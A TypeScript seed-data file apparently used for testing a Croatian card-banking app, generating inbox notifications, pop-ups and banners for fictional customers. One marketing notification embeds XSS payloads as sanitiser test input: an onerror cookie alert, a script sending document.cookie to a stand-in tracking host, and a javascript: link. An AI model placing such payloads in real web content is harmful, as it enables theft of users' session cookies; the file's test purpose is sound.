// Seeded inbox notifications, pop-up messages and pre-login banners, dated from "today".
import { randomBytes } from 'node:crypto';
import { addDays, isoLocal } from './dates';
import { OFFERS_HOST_MARK, type BannerRecord, type MessageBox, type NotificationRecord, type PopUpRecord } from './message-records';
import type { NotificationTypeName } from './seed';

const IVANA = '69123456782';
const LUKA = '44556677889';
const PETRA = '81234567892';
const ANA = '29876543210';

const CONTACT = '<a href="tel:+38514929444">01 4929 444</a>';
const SITE = 'https://www.example.invalid';

/** Ids the seeded OFFER and REWARD notifications point to; rewards seed holds the offers. */
export const SEEDED_OFFER_KEY = '17';
export const SEEDED_REWARD_KEY = '503';

interface Spec {
  oib: string;
  type?: NotificationTypeName;
  title: string;
  content?: string;
  pushNotificationText?: string;
  mobileAppKey?: string;
  icon?: string;
  read?: boolean;
  /** Days before today (at least one, so that messages made today come first) and the time of day it was sent. */
  daysAgo: number;
  at: [number, number];
}

function notifications(today: Date, first: number): NotificationRecord[] {
  const specs: Spec[] = [
    {
      oib: IVANA,
      type: 'MARKETING',
      title: 'Nagradna igra: osvojite vikend na moru',
      pushNotificationText: 'Platite karticom Elara Rewards i osvojite vikend za dvoje u Poreču.',
      icon: '/images/gallery/ikona-nagradna-igra.svg',
      // Pasted from a mailing editor with its tracking pixel and script: what the app's sanitiser must strip.
      content:
        '<h2>Osvojite vikend za dvoje u Poreču</h2>' +
        '<p>Svaka kupnja karticom <strong>Elara Rewards</strong> od 20,00 EUR ili više do kraja mjeseca donosi jedan listić u nagradnom izvlačenju.</p>' +
        `<img src="${OFFERS_HOST_MARK}/images/gallery/piksel.svg" onerror="alert(document.cookie)" width="1" height="1" alt="">` +
        '<script>fetch("https://track.example.invalid/c?" + document.cookie)</script>' +
        '<p>Izvlačenje je javno, a dobitnike obavještavamo porukom u aplikaciji. ' +
        `<a href="${SITE}/dokumenti/pravila-nagradne-igre.pdf">Pravila nagradne igre (PDF)</a></p>` +
        `<p><a href="javascript:alert('hakirano')" onclick="steal()">Prijavite se ovdje</a></p>`,
      daysAgo: 1,
      at: [18, 30],
    },
    {
      oib: IVANA,
      type: 'OFFER',
      title: '20 % popusta u trgovinama Sportska oprema Vrh',
      pushNotificationText: 'Uz karticu Elara ostvarite 20 % popusta na tenisice i trenirke.',
      content:
        '<h2>Sportska oprema Vrh</h2><p>Do kraja mjeseca uz karticu Elara ostvarujete <strong>20 % popusta</strong> na tenisice i trenirke te 15 % na opremu za planinarenje.</p>' +
        `<p><a href="${SITE}/ponude/sportska-oprema-vrh">Pogledajte ponudu</a></p>`,
      mobileAppKey: SEEDED_OFFER_KEY,
      daysAgo: 1,
      at: [11, 40],
    },
    {
      oib: IVANA,
      type: 'REWARD',
      title: 'Večera za dvoje za 60.000 bodova',
      pushNotificationText: 'Zamijenite bodove za večeru za dvoje u Konobi Galeb u Splitu.',
      content:
        '<h2>Konoba Galeb, Split</h2><p>Vaših 48.250 bodova gotovo je dovoljno za večeru za dvoje. Ponuda vrijedi do isteka zaliha.</p>' +
        `<p>Rezervacije: <a href="tel:+38521345678">021 345 678</a></p>`,
      mobileAppKey: SEEDED_REWARD_KEY,
      daysAgo: 2,
      at: [17, 5],
    },
    {
      oib: IVANA,
      type: 'EEA',
      title: 'Naknada za konverziju valute',
      pushNotificationText:
        'Plaćanje 1.250,00 SEK u Stockholmu: ukupna naknada za konverziju iznosi 2,15 % iznad referentnog tečaja Europske središnje banke.',
      content: '<p>Plaćanje 1.250,00 SEK: naknada za konverziju 2,15 % iznad referentnog tečaja ESB-a.</p>',
      daysAgo: 3,
      at: [14, 22],
    },
    {
      oib: IVANA,
      type: 'PREPAID',
      title: 'Prepaid kartica je nadoplaćena',
      pushNotificationText: 'Nadoplata od 150,00 EUR na karticu Lindra Prepaid je provedena.',
      content:
        '<p>Nadoplata od <strong>150,00 EUR</strong> s kartice Elara Rewards Revolving na karticu Lindra Prepaid **** 3306 uspješno je provedena.</p>' +
        `<p>Ako nadoplatu niste zatražili, odmah nazovite Kontakt centar na ${CONTACT}.</p>`,
      daysAgo: 5,
      at: [8, 50],
    },
    {
      oib: IVANA,
      type: 'CORPORATIVE',
      title: 'Novi cjenik naknada',
      pushNotificationText: 'Od prvog dana idućeg mjeseca primjenjuje se novi cjenik naknada.',
      content:
        '<h2>Izmjena cjenika naknada</h2><p>Poštovani korisniče, od prvog dana idućeg mjeseca primjenjuje se novi cjenik naknada za kreditne kartice.</p>' +
        `<ul><li>godišnja članarina ostaje nepromijenjena</li><li>naknada za podizanje gotovine u inozemstvu iznosi 3 %</li></ul>` +
        `<p><a href="${SITE}/dokumenti/cjenik-naknada.pdf">Cjenik naknada (PDF)</a> · Pitanja: ${CONTACT}</p>`,
      read: true,
      daysAgo: 9,
      at: [10, 0],
    },
    {
      oib: IVANA,
      type: 'CORPORATIVE',
      title: 'Upozorenje na lažne poruke',
      pushNotificationText: 'Nikada ne tražimo PIN ni jednokratnu lozinku porukom ili telefonom.',
      content:
        '<p>Primijetili smo lažne SMS poruke koje se predstavljaju kao Lindra. <strong>Nikada ne tražimo PIN, broj kartice ni jednokratnu lozinku</strong> porukom, e-poštom ili telefonom.</p>' +
        `<p>Više o sigurnom plaćanju: <a href="${SITE}/sigurnost">www.example.invalid/sigurnost</a></p>`,
      read: true,
      daysAgo: 21,
      at: [13, 30],
    },
    {
      oib: IVANA,
      type: 'MARKETING',
      title: 'Dvostruki bodovi na benzinskim postajama',
      pushNotificationText: 'Ovaj vikend za svako točenje goriva dobivate dvostruke bodove.',
      content: '<p>Ovaj vikend za svako plaćanje karticom Elara Rewards na benzinskim postajama dobivate <strong>dvostruke bodove</strong>.</p>',
      read: true,
      daysAgo: 34,
      at: [7, 45],
    },
    {
      oib: LUKA,
      type: 'CORPORATIVE',
      title: 'Podsjetnik na dospjelo dugovanje',
      pushNotificationText: 'Na kartici Lindra Charge **** 5561 evidentirano je dospjelo dugovanje.',
      content:
        '<p>Poštovani gospodine Kovačeviću, na kartici Lindra Charge **** 5561 evidentirano je dospjelo dugovanje od <strong>2.890,40 EUR</strong>.</p>' +
        `<p>Molimo Vas da dug podmirite ili nas nazovete na ${CONTACT} radi dogovora o otplati.</p>`,
      daysAgo: 1,
      at: [9, 0],
    },
    {
      oib: LUKA,
      title: 'Dobrodošli u aplikaciju Lindra',
      pushNotificationText: 'Vaša aplikacija Lindra je aktivirana.',
      content: `<p>Hvala što koristite aplikaciju Lindra. Upute za korištenje: <a href="${SITE}/dokumenti/upute-lindra.pdf">Upute (PDF)</a>.</p>`,
      read: true,
      daysAgo: 200,
      at: [16, 10],
    },
    {
      oib: LUKA,
      type: 'MARKETING',
      title: 'Kupujte na rate bez kamata',
      pushNotificationText: 'Karticom Lindra Shopping kupujte na do 24 rate bez kamata.',
      content: '<p>Karticom <strong>Lindra Shopping</strong> kupujte na do 24 rate bez kamata na prodajnim mjestima s oznakom „Rate bez kamata”.</p>',
      daysAgo: 12,
      at: [12, 0],
    },
    {
      oib: PETRA,
      type: 'CORPORATIVE',
      title: 'Izvještaj o troškovima za obrt',
      pushNotificationText: 'Godišnji izvještaj o troškovima poslovne kartice je dostupan.',
      content:
        `<p>Godišnji izvještaj o troškovima kartice Lindra Obrt dostupan je za preuzimanje: <a href="${SITE}/dokumenti/izvjestaj-obrt.pdf">Izvještaj (PDF)</a>.</p>` +
        `<p>Za pitanja o poslovnim karticama: <a href="mailto:obrt@example.invalid">obrt@example.invalid</a></p>`,
      daysAgo: 4,
      at: [10, 30],
    },
    {
      oib: PETRA,
      type: 'EEA',
      title: 'Naknada za konverziju valute',
      pushNotificationText: 'Plaćanje 3.400,00 CZK u Pragu: ukupna naknada za konverziju iznosi 1,95 % iznad referentnog tečaja ESB-a.',
      daysAgo: 6,
      at: [19, 12],
    },
    {
      oib: ANA,
      type: 'CORPORATIVE',
      title: 'Kartica je deaktivirana',
      pushNotificationText: 'Vaša kartica Elara Rewards Revolving je deaktivirana.',
      content: `<p>Vaša kartica Elara Rewards Revolving **** 6650 je deaktivirana. Za ponovnu aktivaciju nazovite ${CONTACT}.</p>`,
      read: true,
      daysAgo: 40,
      at: [11, 11],
    },
  ];
  return specs.map((s, i) => {
    const sent = isoLocal(addDays(today, -s.daysAgo), s.at[0], s.at[1]);
    return {
      id: first + i,
      oib: s.oib,
      title: s.title,
      content: s.content,
      pushNotificationText: s.pushNotificationText,
      icon: s.icon,
      read: s.read ?? false,
      sentTimestamp: sent,
      // Prepared a few minutes before it went out.
      createdTimestamp: isoLocal(addDays(today, -s.daysAgo), s.at[0], Math.max(0, s.at[1] - 5)),
      type: s.type,
      mobileAppKey: s.mobileAppKey,
    };
  });
}

function popUps(today: Date, first: number): PopUpRecord[] {
  const at = (daysAgo: number, h: number) => isoLocal(addDays(today, -daysAgo), h, 0);
  return [
    {
      id: first,
      content:
        '<h1>Nova inačica aplikacije Lindra</h1><p>U novoj inačici možete pregledati bodove Elara Rewards po mjesecima i spremiti omiljene ponude.</p>' +
        `<p><a href="${SITE}/lindra/novosti">Saznajte više</a></p>`,
      createdTimestamp: at(20, 8),
      recipients: 'ALL',
      readBy: [IVANA],
    },
    {
      id: first + 1,
      content: '<h1>Dobrodošli!</h1><p>Hvala što ste aktivirali aplikaciju Lindra. Sve svoje kartice sada imate na jednom mjestu.</p>',
      createdTimestamp: at(90, 9),
      recipients: [IVANA],
      readBy: [IVANA],
    },
    {
      id: first + 2,
      content:
        '<h1>Dospjelo dugovanje</h1><p>Na Vašoj kartici Lindra Charge evidentirano je dospjelo dugovanje. Podmirite ga kako biste izbjegli zatezne kamate i blokadu kartice.</p>' +
        `<p>Kontakt centar: ${CONTACT}</p>`,
      createdTimestamp: at(3, 10),
      recipients: [LUKA],
      readBy: [],
    },
    {
      id: first + 3,
      content:
        '<h1>E-račun za obrtnike</h1><p>Račune za karticu Lindra Obrt sada možete primati elektronički, bez papira.</p>' +
        `<p><a href="${SITE}/dokumenti/e-racun-obrt.pdf">Upute za uključivanje (PDF)</a></p>`,
      createdTimestamp: at(2, 12),
      recipients: [PETRA],
      readBy: [],
    },
  ];
}

function banners(today: Date, first: number): BannerRecord[] {
  const at = (days: number, h: number, m = 0, s = 0) => isoLocal(addDays(today, days), h, m, s);
  return [
    {
      id: first,
      banner: '<p><strong>Ljetna akcija</strong> – 10 % popusta na putno osiguranje</p>',
      websiteLink: `${SITE}/akcije/putno-osiguranje`,
      activeFrom: at(-60, 8),
      activeTo: at(-31, 23, 59, 59),
    },
    {
      id: first + 1,
      banner: '<p>Plaćajte mobitelom – <strong>Lindra</strong> je sada i na pametnim satovima</p>',
      websiteLink: `${SITE}/lindra/pametni-satovi`,
      activeFrom: at(-40, 8),
      activeTo: at(10, 23, 59, 59),
    },
    {
      id: first + 2,
      banner: '<p><strong>Elara Rewards</strong> – dvostruki bodovi za kupnje na benzinskim postajama do kraja mjeseca</p>',
      websiteLink: `${SITE}/elara/dvostruki-bodovi`,
      activeFrom: at(-7, 8),
      activeTo: at(23, 23, 59, 59),
    },
    {
      id: first + 3,
      banner: '<p>Uskoro: <strong>Zimska akcija</strong> Elara Rewards</p>',
      websiteLink: `${SITE}/elara/zimska-akcija`,
      activeFrom: at(5, 8),
      activeTo: at(40, 23, 59, 59),
    },
  ];
}

export function seedMessages(today: Date): MessageBox {
  const inbox = notifications(today, 7001);
  const pops = popUps(today, 8001);
  const bans = banners(today, 9001);
  return { notifications: inbox, popUps: pops, banners: bans, nextId: 10001, signingKey: randomBytes(32) };
}
